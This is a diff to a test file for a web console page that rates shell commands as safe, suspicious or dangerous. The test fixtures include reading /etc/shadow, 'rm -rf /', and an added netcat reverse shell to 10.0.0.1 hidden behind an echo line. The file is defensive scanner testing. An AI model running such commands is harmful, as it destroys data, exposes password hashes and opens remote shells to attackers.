@@ -869,6 +869,8 @@ describe("console page", () => {
       { cmd: "ls -la", verdict: "SAFE", colour: "green" },
       { cmd: "cat /etc/shadow", verdict: "SUSPICIOUS", colour: "yellow" },
       { cmd: "rm -rf /", verdict: "DANGEROUS", colour: "red" },
+      // A pasted script keeps its lines: the second one is not run into the first.
+      { cmd: "echo hi\nnc -e /bin/sh 10.0.0.1 4242", verdict: "DANGEROUS", colour: "red" },
     ];
     for (const c of commands) {
       await page.fill("#scan-cmd", c.cmd);
